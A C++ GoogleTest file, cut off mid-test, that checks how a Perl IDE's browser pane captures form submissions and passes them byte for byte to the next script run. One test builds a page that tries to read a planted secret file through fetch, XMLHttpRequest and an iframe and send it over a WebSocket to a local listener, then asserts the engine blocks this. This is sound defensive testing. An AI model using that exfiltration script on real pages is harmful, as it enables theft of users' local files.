// Forms submitted in a script window's "Query from browser" pane, captured by
// the real browser engine and handed to the next run of a real perl script:
// GET and POST bodies byte for byte (multipart with a file among them), the
// method override, what is and is not captured, the "Input data" page,
// Autorun with Multiple Steps and its stop for a page that submits itself,
// and the form page's source ("Edit", "Save", "Save As").
#include <gtest/gtest.h>

#include <QAction>
#include <QIcon>
#include <QTest>
#include <QToolButton>
#include <QWebEnginePage>
#include <QWebEngineView>

#include <filesystem>
#include <functional>

#include <arpa/inet.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <unistd.h>

#include "scriptwin/MF_Cod.h"
#include "cgi/CgiWindowPart.h"
#include "shell/MF_Start.h"
#include "mainbar/SlotState.h"
#include "run/RunSlots.h"
#include "cgi/CgiEcho.h"
#include "platform/core/SyscallFaults.h"
#include "platform/win/Process.h"
#include "support/Fixture.h"
#include "support/OrdinaryRights.h"
#include "support/Listener.h"
#include "support/Pages.h"

namespace fs = std::filesystem;

namespace {

using vt::Hex;
using vt::kEchoScript;
using vt::Listener;

// Longer than any test: a timer that never fires on its own.
constexpr int kNeverMs = 24 * 3600 * 1000;

class FormCaptureTest : public vt::PerlAppTest {
protected:
    void SetUp() override {
        vt::PerlAppTest::SetUp();
        if (HasFatalFailure()) return;
        ASSERT_TRUE(NewScriptWindow("echo.cgi", kEchoScript));
        k = CurrentSlot();
        W = ScriptWindow(k);
        // The capture timer waits a second before it shows a capture; the
        // tests tick it themselves, so that a poll late on a busy machine
        // still finds it armed.
        EXPECT_EQ(W->Timer1->Interval(), 1000);
        W->Timer1->SetInterval(kNeverMs);
        dir = Root() + "/pages";
        fs::create_directories(dir);
        W->ToolButton1->SetDown(true);
        CgiPart(W)->ToolButton1Click(W->ToolButton1);
    }

    QWebEngineView* View() { return qobject_cast<QWebEngineView*>(W->CppWebBrowser2->View()); }

    bool WaitUntil(const std::function<bool()>& done) { return vt::WaitUntil(done); }
    // Writes a page and opens it through "Open", as a user does. Each page
    // opened has a name of its own, so that the page shown before is never
    // taken for it.
    void OpenPage(const std::string& name, const std::string& html) {
        const std::string path = dir + "/" + name;
        vt::WriteFile(path, html);
        QueueAnswer("Open", mrOk, path);
        CgiPart(W)->ToolButton37Click(W->ToolButton37);
        ASSERT_TRUE(WaitForPage(name)) << "the page did not load";
    }
    bool WaitForPage(const std::string& part) { return vt::WaitForPage(View(), part); }
    void Js(const std::string& code) { View()->page()->runJavaScript(QString::fromStdString(code)); }
    std::string JsText(const std::string& code) { return vt::PageText(View(), code); }
    bool WaitForCapture() {
        return WaitUntil([&] { return W->Timer1->Enabled(); });
    }
    // Runs the window's script with a click on Run/Continue and waits for
    // its end and the program's closing pass.
    void RunAndFinish() {
        const std::uint32_t before = RunSlot(k).ProcessInfo.dwProcessId;
        ClickRun();
        Finish(before);
    }
    // Waits until a run started after the slot's process `before` has ended
    // and has been read to the end.
    void Finish(std::uint32_t before) { ASSERT_TRUE(WaitForRunRead(k, before)) << "the script did not end"; }
    std::string Output() { return W->SynEdit4->Text(); }
    // Clicks the element with the mouse at the place it is drawn, as a user
    // does (the window shown, its page drawn first).
    void ClickAt(const std::string& selector) {
        W->Show();
        W->PageControl1->SetActivePageIndex(0);
        Js("window.drawn = 0; requestAnimationFrame(() => requestAnimationFrame(() => window.drawn = 1));");
        ASSERT_TRUE(WaitUntil([&] { return JsText("String(window.drawn)") == "1"; }));
        const std::string at = JsText("var r = document.querySelector(\"" + selector +
                                      "\").getBoundingClientRect(); "
                                      "Math.round(r.left + 3) + ',' + Math.round(r.top + 3)");
        ASSERT_NE(at.find(','), std::string::npos) << selector << " is not on the page";
        QWidget* target = View()->focusProxy() ? View()->focusProxy() : View();
        QTest::mouseClick(target, Qt::LeftButton, {}, QPoint(std::stoi(at), std::stoi(at.substr(at.find(',') + 1))));
    }

    int k = 0;
    TMF_CodSlot* W = nullptr;
    std::string dir;
};

// ---- what is captured, and what the script receives ----

TEST_F(FormCaptureTest, GetAndPostSubmissionsReachTheNextRunByteForByte) {
    struct Case {
        const char* name;
        const char* form;   // the page's body
        const char* submit;   // script that fills and submits, as a user would by clicking
        bool post;
        std::string data;
        const char* type;
    } cases[] = {
        {"get",
         "<form action='x.cgi' method='get'><input name='a'><input name='b'><input type=submit name='go' "
         "value='Go'></form>",
         "document.forms[0].a.value='1 2'; document.forms[0].b.value='x&y'; "
         "document.querySelector('[type=submit]').click();",
         false, "a=1+2&b=x%26y&go=Go", ""},
        {"post",
         "<form action='x.cgi' method='post'><textarea name='t'></textarea><input name='z'>"
         "<button name='btn' value='B'>ok</button></form>",
         "document.forms[0].t.value='one\\ntwo \\u00e9'; document.forms[0].z.value='a\\u0000b'; "
         "document.querySelector('button').click();",
         // A page without a declared character set is windows-1252, and is sent so.
         true, "t=one%0D%0Atwo+%E9&z=a%00b&btn=B", "application/x-www-form-urlencoded"},
        {"utf8",
         "<meta charset='utf-8'><form action='x.cgi' method='post'><input name='u' value='\u00e9\u20ac'></form>",
         "document.forms[0].u.value = '\u00e9\u20ac'; document.forms[0].submit();", true, "u=%C3%A9%E2%82%AC",
         "application/x-www-form-urlencoded"},
        {"script", "<form action='x.cgi' method='post'><input name='q' value='by script'></form>",
         "document.forms[0].submit();", true, "q=by+script", "application/x-www-form-urlencoded"},
        {"plain", "<form action='x.cgi' method='post' enctype='text/plain'><input name='p' value='v w'></form>",
         "document.forms[0].submit();", true, "p=v w\r\n", "text/plain"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        OpenPage(std::string(c.name) + ".htm", std::string("<html><body>") + c.form + "</body></html>");
        const std::string page = W->CppWebBrowser2->LocationURL();
        Js(c.submit);
        ASSERT_TRUE(WaitForCapture());
        EXPECT_EQ(CgiPart(W)->CapturedPost, c.post);
        EXPECT_EQ(CgiPart(W)->CapturedQuery, c.data);
        EXPECT_EQ(CgiPart(W)->CapturedContentType, c.type);

        W->Timer1->SetEnabled(false);
        RunAndFinish();
        const std::string out = Output();
        if (c.post) {
            EXPECT_NE(out.find("METHOD=POST\n"), std::string::npos) << out;
            EXPECT_NE(out.find("TYPE=" + std::string(c.type) + "\n"), std::string::npos) << out;
            EXPECT_NE(out.find("LENGTH=" + std::to_string(c.data.size()) + "\n"), std::string::npos) << out;
            EXPECT_NE(out.find("BODY=" + Hex(c.data) + "\n"), std::string::npos) << out;
        } else {
            EXPECT_NE(out.find("METHOD=GET\nTYPE=\nLENGTH=\nQUERY=" + c.data + "\n"), std::string::npos) << out;
        }
    }
}

TEST_F(FormCaptureTest, MultipartFormWithAFileReachesTheScriptWhole) {
    OpenPage(
        "upload.htm",
        "<html><body><form action='up.cgi' method='post' enctype='multipart/form-data'>"
        "<textarea name='title'>a\nb</textarea><input type='file' name='f'><input type=submit></form></body></html>");
    // A file whose bytes hold a zero and a line end, with a quote and a blank in its name.
    Js("const dt = new DataTransfer();"
       "dt.items.add(new File([new Uint8Array([65, 0, 66, 13, 10, 255])], 'my \"file\".bin', {type: "
       "'application/octet-stream'}));"
       "document.forms[0].f.files = dt.files; document.querySelector('[type=submit]').click();");
    ASSERT_TRUE(WaitForCapture());
    ASSERT_TRUE(CgiPart(W)->CapturedPost);
    const std::string type = CgiPart(W)->CapturedContentType;
    ASSERT_EQ(type.rfind("multipart/form-data; boundary=", 0), 0u) << type;
    const std::string boundary = type.substr(type.find('=') + 1);
    const std::string body = CgiPart(W)->CapturedQuery;
    const std::string expected = "--" + boundary +
                                 "\r\nContent-Disposition: form-data; name=\"title\"\r\n\r\na\r\nb\r\n--" + boundary +
                                 "\r\nContent-Disposition: form-data; name=\"f\"; filename=\"my %22file%22.bin\"\r\n" +
                                 "Content-Type: application/octet-stream\r\n\r\n" + std::string("A\0B\r\n\xff", 6) +
                                 "\r\n--" + boundary + "--\r\n";
    EXPECT_EQ(Hex(body), Hex(expected));

    W->Timer1->SetEnabled(false);
    RunAndFinish();
    const std::string out = Output();
    EXPECT_NE(out.find("TYPE=" + type + "\n"), std::string::npos) << out;
    EXPECT_NE(out.find("LENGTH=" + std::to_string(expected.size()) + "\n"), std::string::npos) << out;
    EXPECT_NE(out.find("BODY=" + Hex(expected) + "\n"), std::string::npos) << out;
}

// A file of megabytes of every byte value: its body is captured whole (the
// page reports it in pieces, and its submission waits for it), and the
// "Input data" page names its character set and shows control bytes as "?".
TEST_F(FormCaptureTest, AnUploadOfMegabytesIsCapturedWholeAndShown) {
    OpenPage("big.htm",
             "<html><body><form action='up.cgi' method='post' enctype='multipart/form-data'>"
             "<input type='file' name='f'><input type=submit></form></body></html>");
    const int size = 1024 * 1024 + 3;
    Js("const b = new Uint8Array(" + std::to_string(size) +
       "); for (let i = 0; i < b.length; ++i) b[i] = (i * 7 + (i >> 11)) & 255;"
       "const dt = new DataTransfer(); dt.items.add(new File([b], 'big.bin', {type: 'application/octet-stream'}));"
       "document.forms[0].f.files = dt.files; document.querySelector('[type=submit]').click();");
    ASSERT_TRUE(WaitForCapture());
    ASSERT_TRUE(CgiPart(W)->CapturedPost);
    std::string file(size, '\0');
    for (int i = 0; i < size; ++i) file[i] = static_cast<char>((i * 7 + (i >> 11)) & 255);
    const std::string body = CgiPart(W)->CapturedQuery;
    EXPECT_NE(body.find("filename=\"big.bin\"\r\nContent-Type: application/octet-stream\r\n\r\n" + file + "\r\n--"),
              std::string::npos)
        << "captured " << body.size() << " bytes";
    CgiPart(W)->Timer1Timer(W->Timer1);
    ASSERT_TRUE(WaitForPage("run10-"));
    EXPECT_EQ(JsText("document.characterSet"), "UTF-8");
    const std::string page = vt::ReadFile(CgiPart(W)->StepPages.back());
    EXPECT_NE(page.find("Content length: </font><font color=\"#000080\">" + std::to_string(body.size())),
              std::string::npos);
    EXPECT_EQ(page.find('\0'), std::string::npos);
    EXPECT_NE(page.find("<div>"), std::string::npos);
}

// A form sent to an address whose query is longer than a script's
// environment can hold: each command that starts the script says so with its
// own code and starts it all the same, with the body on its input and none
// of the request's variables.
TEST_F(FormCaptureTest, APostWhoseAddressQueryCannotBePassedShowsEachCommandsCodeAndStillStarts) {
    const std::string query = "q=" + std::string(Platform::MaxEnvironmentEntry(), 'a');
    OpenPage("long.htm", "<html><body><form action='x.cgi?" + query +
                             "' method='post'><input name='n' value='v'></form></body></html>");
    Js("document.forms[0].submit();");
    ASSERT_TRUE(WaitForCapture());
    ASSERT_TRUE(CgiPart(W)->CapturedPost);
    ASSERT_TRUE(CgiPart(W)->CapturedActionQuery == query);
    W->Timer1->SetEnabled(false);
    MF_Start->DebuggerKind = "0";
    auto output = [&] { return Output(); };
    auto errorList = [&] { return W->StringGrid1->Cells(0, 0); };
    struct Case {
        const char* name;
        void (TMF_Start::*command)(TObject*);
        int code;
        bool debugger;   // it waits at its first prompt until stopped
        std::function<std::string()> shown;   // what the window shows of the run
        const char* seen;   // found there once it has ended
    };
    const Case cases[] = {
        {"Run/Continue", &TMF_Start::ToolButton17Click, 1214, false, output,
         "METHOD=\nTYPE=\nLENGTH=\nQUERY=\nBODY=\n"},
        {"Syntax Check", &TMF_Start::SyntaxCheck1Click, 1302, false, errorList, "syntax OK"},
        {"Debug", &TMF_Start::ToolButton18Click, 1212, true, output, ""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        boxes.clear();
        const std::uint32_t before = RunSlot(k).ProcessInfo.dwProcessId;
        (MF_Start->*c.command)(nullptr);
        EXPECT_EQ(ErrorCodes(), std::vector<int>{c.code});
        EXPECT_EQ(RunSlot(k).RunState, c.debugger ? rsDebugging : rsRunning);
        if (c.debugger) MF_Start->ToolButton21Click(nullptr);
        Finish(before);
        EXPECT_NE(c.shown().find(c.seen), std::string::npos) << c.shown();
        EXPECT_EQ(ErrorCodes(), std::vector<int>{c.code});
    }
}

TEST_F(FormCaptureTest, EnterInAFieldSubmitsAndIsCaptured) {
    OpenPage("enter.htm", "<html><body><form action='x.cgi'><input id='f' name='word'></form></body></html>");
    Js("document.getElementById('f').focus();");
    ASSERT_EQ(JsText("document.activeElement.id"), "f");
    W->Show();
    QWidget* target = View()->focusProxy() ? View()->focusProxy() : View();
    QTest::keyClicks(target, "hi");
    ASSERT_TRUE(WaitUntil([&] { return JsText("document.getElementById('f').value") == "hi"; }));
    QTest::keyClick(target, Qt::Key_Return);
    ASSERT_TRUE(WaitForCapture());
    EXPECT_FALSE(CgiPart(W)->CapturedPost);
    EXPECT_EQ(CgiPart(W)->CapturedQuery, "word=hi");
}

TEST_F(FormCaptureTest, MethodChoiceDecidesAtTheMomentOfCapture) {
    struct Case {
        TCgiWindowPart::TMethodChoice choice;
        const char* method;
        bool post;
        int picture;
    } cases[] = {{TCgiWindowPart::mcGet, "post", false, 29},
                 {TCgiWindowPart::mcPost, "get", true, 30},
                 {TCgiWindowPart::mcDefault, "post", true, 31}};
    for (const Case& c : cases) {
        SCOPED_TRACE(c.method);
        OpenPage("m" + std::to_string(&c - cases) + ".htm", std::string("<html><body><form action='m.cgi' method='") +
                                                                c.method +
                                                                "'><input name='a' value='1'></form></body></html>");
        EXPECT_TRUE(CgiPart(W)->Default1->Checked()) << "opening a page resets the choice";
        // Chosen from the button's menu, as a click on the entry does.
        (c.choice == TCgiWindowPart::mcGet    ? CgiPart(W)->GET1
         : c.choice == TCgiWindowPart::mcPost ? CgiPart(W)->POST1
                                              : CgiPart(W)->Default1)
            ->Action()
            ->trigger();
        EXPECT_EQ(CgiPart(W)->ToolButton50->ImageIndex(), c.picture);
        // The button shows the choice's picture, the hint stays.
        auto* button = static_cast<QToolButton*>(CgiPart(W)->ToolButton50->Handle());
        EXPECT_EQ(button->toolButtonStyle(), Qt::ToolButtonIconOnly);
        EXPECT_EQ(button->toolTip(), "Request method");
        EXPECT_EQ(button->icon().pixmap(button->iconSize()).toImage(),
                  W->ImageList1->Picture(c.picture).pixmap(W->ImageList1->PictureSize(c.picture)).toImage());
        EXPECT_EQ(CgiPart(W)->GET1->Checked() + CgiPart(W)->POST1->Checked() + CgiPart(W)->Default1->Checked(), 1);
        Js("document.forms[0].submit();");
        ASSERT_TRUE(WaitForCapture());
        W->Timer1->SetEnabled(false);
        EXPECT_EQ(CgiPart(W)->CapturedPost, c.post);
        EXPECT_EQ(CgiPart(W)->CapturedQuery, "a=1");
        // A later change does not touch the capture.
        CgiPart(W)->GET1->Click();
        EXPECT_EQ(CgiPart(W)->CapturedPost, c.post);
        RunAndFinish();
        EXPECT_NE(Output().find(c.post ? "METHOD=POST" : "QUERY=a=1\n"), std::string::npos) << Output();
    }
}

// A local page reads no file it was not given, by any of a page's means, and
// so has nothing to send out; its own style sheet and image beside it load.
TEST_F(FormCaptureTest, ALocalPageReadsNoOtherFileButShowsItsOwnStyleAndImage) {
    fs::create_directories(Root() + "/private");
    vt::WriteFile(dir + "/own.css", "body { color: rgb(1, 2, 3); }");
    vt::WriteFile(dir + "/own.svg",
                  "<svg xmlns='http://www.w3.org/2000/svg' width='7' height='5'><rect width='7' height='5'/></svg>");
    // A file elsewhere, and one beside the page that is no page of its own.
    const std::string secrets[] = {Root() + "/private/hostname", dir + "/notes.txt"};
    int round = 0;
    for (const std::string& secret : secrets) {
        SCOPED_TRACE(secret);
        vt::WriteFile(secret, "secret-host-4711\n");
        Listener out;
        ASSERT_NE(out.Port(), 0);
        const std::string target = "file://" + secret;
        OpenPage("steal" + std::to_string(++round) + ".htm",
                 "<html><head><link rel='stylesheet' href='own.css'></head><body>"
                 "<img id='own' src='own.svg'>"
                 "<iframe id='fr' src='" +
                     target +
                     "'></iframe><script>\n"
                     "var got = {};\n"
                     "function done(way, text) {\n"
                     "  if (way in got) return; got[way] = String(text);\n"
                     "  if (Object.keys(got).length < 3) return;\n"
                     "  var ws = new WebSocket('ws://127.0.0.1:" +
                     std::to_string(out.Port()) +
                     "/?' + encodeURIComponent(JSON.stringify(got)));\n"
                     "  ws.onerror = ws.onclose = function () { window.refused = true; };\n"
                     "  window.sent = true;\n"
                     "}\n"
                     "fetch('" +
                     target +
                     "').then(function (r) { return r.text(); })\n"
                     "  .then(function (t) { done('fetch', t); }, function (e) { done('fetch', 'refused'); });\n"
                     "try {\n"
                     "  var x = new XMLHttpRequest(); x.open('GET', '" +
                     target +
                     "');\n"
                     "  x.onload = function () { done('xhr', x.responseText); };\n"
                     "  x.onerror = function () { done('xhr', 'refused'); };\n"
                     "  x.send();\n"
                     "} catch (e) { done('xhr', 'refused'); }\n"
                     "function frame() {\n"
                     "  try { var d = document.getElementById('fr').contentDocument;\n"
                     "        done('iframe', d && d.body ? d.body.innerText : 'refused'); }\n"
                     "  catch (e) { done('iframe', 'refused'); }\n"
                     "}\n"
                     "document.getElementById('fr').onload = frame;\n"
                     "window.addEventListener('load', function () { setTimeout(frame, 0); });\n"
                     "</script></body></html>");
        ASSERT_TRUE(WaitUntil([&] { return JsText("String(window.sent === true)") == "true"; }))
            << "the page did not try all three ways";
        for (const char* way : {"fetch", "xhr", "iframe"}) {
            SCOPED_TRACE(way);
            const std::string got = JsText(std::string("got['") + way + "']");
            EXPECT_EQ(got.find("secret-host"), std::string::npos) << got;
        }
        // The address the page connects to carries what it read, whether the
        // engine opens the connection or refuses it.
        ASSERT_TRUE(WaitUntil([&] {
            return out.Received().find("\r\n\r\n") != std::string::npos ||
                   JsText("String(window.refused === true)") == "true";
        }));
        EXPECT_EQ(out.Received().find("secret-host"), std::string::npos) << out.Received();

        // The page's own files beside it.
        EXPECT_EQ(JsText("getComputedStyle(document.body).color"), "rgb(1, 2, 3)");
        EXPECT_EQ(JsText("String(document.getElementById('own').naturalWidth)"), "7");
    }
}

TEST_F(FormCaptureTest, LinksCancelledFormsAndSubFramesNavigateNormally) {
    vt::WriteFile(dir + "/other.htm",
                  "<html><body><form action='in.cgi'><input name='s' value='1'></form></body></html>");
    OpenPage("links.htm",
             "<html><body><a id='plain' href='other.htm'>o</a> <a id='query' href='other.htm?x=1'>q</a>"
             "<form id='stop' action='x.cgi' onsubmit='return false'><input name='n' value='1'></form>"
             "<iframe id='fr' srcdoc=\"<form action='other.htm'><input name='s' "
             "value='1'></form>\"></iframe></body></html>");
    // A form whose own handler cancels it sends nothing.
    Js("document.getElementById('stop').requestSubmit();");
    // A form in a sub-frame goes ahead inside its frame.
    Js("document.getElementById('fr').contentDocument.forms[0].submit();");
    ASSERT_TRUE(WaitUntil([&] {
        return JsText("document.getElementById('fr').contentWindow.location.href").find("other.htm?s=1") !=
               std::string::npos;
    }));
    EXPECT_FALSE(W->Timer1->Enabled());
    // A plain link navigates.
    Js("document.getElementById('plain').click();");
    ASSERT_TRUE(WaitForPage("other.htm"));
    EXPECT_FALSE(W->Timer1->Enabled());
    EXPECT_TRUE(CgiPart(W)->CapturedQuery.empty());
    W->CppWebBrowser2->Navigate(dir + "/links.htm");
    ASSERT_TRUE(WaitForPage("links.htm"));
    // A link whose address holds a query is a GET request: captured, and the
    // pane keeps its page.
    Js("document.getElementById('query').click();");
    ASSERT_TRUE(WaitForCapture());
    EXPECT_FALSE(CgiPart(W)->CapturedPost);
    EXPECT_EQ(CgiPart(W)->CapturedQuery, "x=1");
    EXPECT_NE(W->CppWebBrowser2->LocationURL().find("links.htm"), std::string::npos);
    W->Timer1->SetEnabled(false);
}

// A form or link whose target opens another window (a browser shows the
// answer there) is the next request as one without a target is; a link
// that is no request opens its page in the pane.
TEST_F(FormCaptureTest, FormsAndLinksThatOpenAnotherWindowAreCapturedInThePane) {
    vt::WriteFile(dir + "/other.htm", "<html><body>the other page</body></html>");
    struct Case {
        const char* name;
        const char* body;
        bool captured, post;
        const char* data;
    } cases[] = {
        {"blank-post",
         "<form action='x.cgi' method='post' target='_blank'><input name='a' value='1 2'>"
         "<input type=submit id='go'></form>",
         true, true, "a=1+2"},
        {"named-get",
         "<form action='x.cgi' target='answers'><input name='b' value='2'><input type=submit id='go'></form>", true,
         false, "b=2"},
        {"blank-link", "<a id='go' href='x.cgi?c=3' target='_blank'>next</a>", true, false, "c=3"},
        // A target that is a frame of the page: the frame is where a browser shows the answer.
        {"frame-post",
         "<form action='x.cgi' method='post' target='answers'><input name='d' value='4'>"
         "<input type=submit id='go'></form><iframe name='answers'></iframe>",
         true, true, "d=4"},
        {"frame-link", "<a id='go' href='x.cgi?e=5' target='answers'>next</a><iframe name='answers'></iframe>", true,
         false, "e=5"},
        {"blank-page-link", "<a id='go' href='other.htm' target='_blank'>other</a>", false, false, ""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // The request before, which the next run must not send again.
        CgiPart(W)->CapturedPost = !c.post;
        CgiPart(W)->CapturedQuery = "before=1";
        const std::string name = std::string(c.name) + ".htm";
        OpenPage(name, std::string("<html><body>") + c.body + "</body></html>");
        ClickAt("#go");
        if (!c.captured) {
            ASSERT_TRUE(WaitForPage("other.htm"));
            EXPECT_NE(JsText("document.body.innerText").find("the other page"), std::string::npos);
            EXPECT_FALSE(W->Timer1->Enabled());
            continue;
        }
        ASSERT_TRUE(WaitForCapture());
        EXPECT_EQ(CgiPart(W)->CapturedPost, c.post);
        EXPECT_EQ(CgiPart(W)->CapturedQuery, c.data);
        W->Timer1->SetEnabled(false);
    }
    // A window a script opens by itself is refused: nothing is captured by
    // the time the page the script goes to next has come.
    OpenPage("script.htm", "<html><body>script</body></html>");
    Js("window.open('x.cgi?w=1'); location.href = 'other.htm';");
    ASSERT_TRUE(WaitForPage("other.htm"));
    EXPECT_FALSE(W->Timer1->Enabled());
}

TEST_F(FormCaptureTest, GoBackAndGoForwardFollowThePanesHistory) {
    vt::WriteFile(dir + "/b.htm", "<html><body>b</body></html>");
    OpenPage("a.htm", "<html><body><a id='l' href='b.htm'>b</a></body></html>");
    EXPECT_FALSE(W->ToolButton57->Enabled());
    // A real click: the engine skips, when going back, pages left without any user action.
    W->Show();
    const std::string at = JsText(
        "var r = document.getElementById('l').getBoundingClientRect(); "
        "Math.round(r.left + 3) + ',' + Math.round(r.top + 3)");
    const int x = std::stoi(at), y = std::stoi(at.substr(at.find(',') + 1));
    QWidget* target = View()->focusProxy() ? View()->focusProxy() : View();
    QTest::mouseClick(target, Qt::LeftButton, {}, QPoint(x, y));
    ASSERT_TRUE(WaitUntil([&] { return W->CppWebBrowser2->LocationURL().find("b.htm") != std::string::npos; }));
    ASSERT_TRUE(WaitUntil([&] { return W->ToolButton56->Enabled(); }));
    W->ToolButton56->Click();
    ASSERT_TRUE(WaitUntil([&] { return W->CppWebBrowser2->LocationURL().find("a.htm") != std::string::npos; }))
        << W->CppWebBrowser2->LocationURL();
    ASSERT_TRUE(WaitUntil([&] { return W->ToolButton57->Enabled(); }));
    W->ToolButton57->Click();
    ASSERT_TRUE(WaitUntil([&] { return W->CppWebBrowser2->LocationURL().find("b.htm") != std::string::npos; }));
    EXPECT_TRUE(WaitUntil([&] { return !W->ToolButton57->Enabled(); }));
}

// ---- the "Input data" page, Autorun and Multiple Steps ----

// Each step of a dialogue is a page of its own in the pane's history: going
// back and forward shows that step's answer or "Input data" page, and the
// request a shown "Input data" page names is the one the next run sends.
TEST_F(FormCaptureTest, EachStepKeepsItsPageAndItsRequestForGoingBackAndForward) {
    W->MemoSource1->SetText(
        "#!/usr/bin/perl\n"
        "my ($n) = ($ENV{QUERY_STRING} || '') =~ /n=(\\d+)/; $n ||= 0;\n"
        "print \"Content-Type: text/html\\n\\n<html><body><p>Page $n</p><form action='steps.cgi'>\";\n"
        "print \"<input type=hidden name=n value='\", $n + 1, \"'><input id='go' "
        "type=submit></form></body></html>\\n\";\n");
    W->ToolButton18->SetDown(true);
    W->Show();
    OpenPage("start.htm",
             "<html><body><form action='steps.cgi'><input type=hidden name=n value='1'>"
             "<input id='go' type=submit></form></body></html>");
    auto click = [&](const std::string& id) {
        const std::string at =
            JsText("var r = document.getElementById('" + id +
                   "').getBoundingClientRect(); Math.round(r.left + 3) + ',' + Math.round(r.top + 3)");
        ASSERT_NE(at.find(','), std::string::npos);
        QWidget* target = View()->focusProxy() ? View()->focusProxy() : View();
        QTest::mouseClick(target, Qt::LeftButton, {}, QPoint(std::stoi(at), std::stoi(at.substr(at.find(',') + 1))));
    };
    auto shows = [&](const std::string& page, const std::string& text) {
        return WaitForPage(page) && JsText("document.body.innerText").find(text) != std::string::npos;
    };
    // Two steps: submit, see the "Input data" page, run, see the answer.
    for (int step = 1; step <= 2; ++step) {
        SCOPED_TRACE(step);
        click("go");
        ASSERT_TRUE(WaitForCapture());
        CgiPart(W)->Timer1Timer(W->Timer1);
        const std::string input = "run10-" + std::to_string(2 * step - 1) + ".htm";
        ASSERT_TRUE(shows(input, "n=" + std::to_string(step)));
        RunAndFinish();
        ASSERT_TRUE(shows("Out10-" + std::to_string(2 * step) + ".htm", "Page " + std::to_string(step)));
    }
    auto go = [&](TToolButton* button) {
        ASSERT_TRUE(WaitUntil([&] { return button->Enabled(); }));
        button->Click();
    };
    go(W->ToolButton56);
    EXPECT_TRUE(shows("run10-3.htm", "n=2"));
    go(W->ToolButton56);
    EXPECT_TRUE(shows("Out10-2.htm", "Page 1"));
    go(W->ToolButton56);
    EXPECT_TRUE(shows("run10-1.htm", "n=1"));
    EXPECT_EQ(CgiPart(W)->CapturedQuery, "n=1");
    go(W->ToolButton57);
    EXPECT_TRUE(shows("Out10-2.htm", "Page 1"));
    go(W->ToolButton57);
    EXPECT_TRUE(shows("run10-3.htm", "n=2"));
    EXPECT_EQ(CgiPart(W)->CapturedQuery, "n=2");
    go(W->ToolButton56);
    EXPECT_TRUE(shows("Out10-2.htm", "Page 1"));
    go(W->ToolButton56);
    EXPECT_TRUE(shows("run10-1.htm", "n=1"));
    // The first step's request is the one run again.
    RunAndFinish();
    EXPECT_NE(Output().find("Page 1"), std::string::npos) << Output();
    ASSERT_TRUE(shows("Out10-5.htm", "Page 1"));
    go(W->ToolButton56);
    EXPECT_TRUE(shows("run10-1.htm", "n=1"));
    go(W->ToolButton56);
    EXPECT_TRUE(shows("start.htm", ""));
    go(W->ToolButton57);
    EXPECT_TRUE(shows("run10-1.htm", "n=1"));
    go(W->ToolButton57);
    EXPECT_TRUE(shows("Out10-5.htm", "Page 1"));
}

TEST_F(FormCaptureTest, InputDataPageIsEscapedAndWrittenToTheScratchFolder) {
    // A text/plain body keeps markup characters as they are: the page must show them as text.
    OpenPage("p.htm",
             "<html><body><form action='x.cgi' method='post' enctype='text/plain'>"
             "<input name='a' value='<b>&amp;'></form></body></html>");
    Js("document.forms[0].submit();");
    ASSERT_TRUE(WaitForCapture());
    CgiPart(W)->Timer1Timer(W->Timer1);
    Pump();   // the capture is shown after the tick
    EXPECT_FALSE(W->Timer1->Enabled());
    // Each "Input data" page is a file of its own, numbered by its step.
    const std::string page = vt::ReadFile(Scratch() + "run10-1.htm");
    EXPECT_NE(page.find("Now you can run script..."), std::string::npos);
    EXPECT_NE(page.find("Request method: </font><font\r\ncolor=\"#000080\">\r\nPOST\r\n"), std::string::npos) << page;
    EXPECT_NE(page.find("Content length: </font><font color=\"#000080\">8</font>"), std::string::npos) << page;
    EXPECT_NE(page.find("STDIN: </font><font color=\"#000080\">\r\na=&lt;b&gt;&amp;\r\n\r\n</font>"), std::string::npos)
        << page;
    EXPECT_FALSE(fs::exists(ProgramDir() + "/run10-1.htm"));
    ASSERT_TRUE(WaitForPage("run10-1.htm"));
    EXPECT_NE(W->CppWebBrowser2->LocationURL().find("run10-1.htm"), std::string::npos);
    EXPECT_EQ(RunSlot(k).RunState, rsIdle) << "without Autorun the user starts the run";

    // A page that cannot be written: 1283, and the timer does not try again.
    fs::create_directory(Scratch() + "run10-2.htm");
    OpenPage("q.htm", "<html><body><form action='x.cgi'><input name='h' value='2'></form></body></html>");
    Js("document.forms[0].submit();");
    ASSERT_TRUE(WaitForCapture());
    CgiPart(W)->Timer1Timer(W->Timer1);
    Pump();   // the capture is shown after the tick
    EXPECT_EQ(ErrorCodes(), std::vector<int>{1283});
    EXPECT_FALSE(W->Timer1->Enabled());
    fs::remove(Scratch() + "run10-2.htm");

    // The same when the system fails the write (a call of the platform layer
    // fails through its table of calls): 1283, and no page is left.
    boxes.clear();
    OpenPage("r.htm", "<html><body><form action='x.cgi'><input name='h' value='3'></form></body></html>");
    Js("document.forms[0].submit();");
    ASSERT_TRUE(WaitForCapture());
    Sys::Fail(Sys::Call::write, {.error = ENOSPC, .subject = Sys::UnnamedIn(Scratch())});
    CgiPart(W)->Timer1Timer(W->Timer1);
    Pump();   // the capture is shown after the tick
    EXPECT_EQ(Sys::Failures(Sys::Call::write), 1);
    Sys::ResetFaults();
    EXPECT_EQ(ErrorCodes(), std::vector<int>{1283});
    EXPECT_FALSE(W->Timer1->Enabled());
    EXPECT_FALSE(fs::exists(Scratch() + "run10-3.htm"));
}

// The "Input data" page of a multipart body shows each field's text as text
// in the character set the form sent it in, beside a file's bytes shown one
// character each (control bytes as "?").
TEST_F(FormCaptureTest, InputDataPageShowsEachPartOfAMultipartBodyReadable) {
    // A file that is no UTF-8: "A", a zero, e9, ff, and 81 (undefined in windows-1252).
    const std::string file =
        "const dt = new DataTransfer();"
        "dt.items.add(new File([new Uint8Array([65, 0, 0xe9, 0xff, 0x81])], 'f.bin', {type: "
        "'application/octet-stream'}));"
        "document.forms[0].f.files = dt.files;";
    struct Case {
        const char* name;
        const char* head;   // the page's character set
        const char* form;   // the form's attributes beside its action and method
        const char* typed;   // the field's text, as JavaScript
        std::string shown;   // that text on the page (UTF-8)
    } cases[] = {
        {"utf-8", "<meta charset='utf-8'>", "", "h\\u00e9llo \\u20ac", "h\xC3\xA9llo \xE2\x82\xAC"},
        {"accept-charset utf-8", "<meta charset='windows-1252'>", "accept-charset='utf-8'", "\\u65e5\\u00e9",
         "\xE6\x97\xA5\xC3\xA9"},
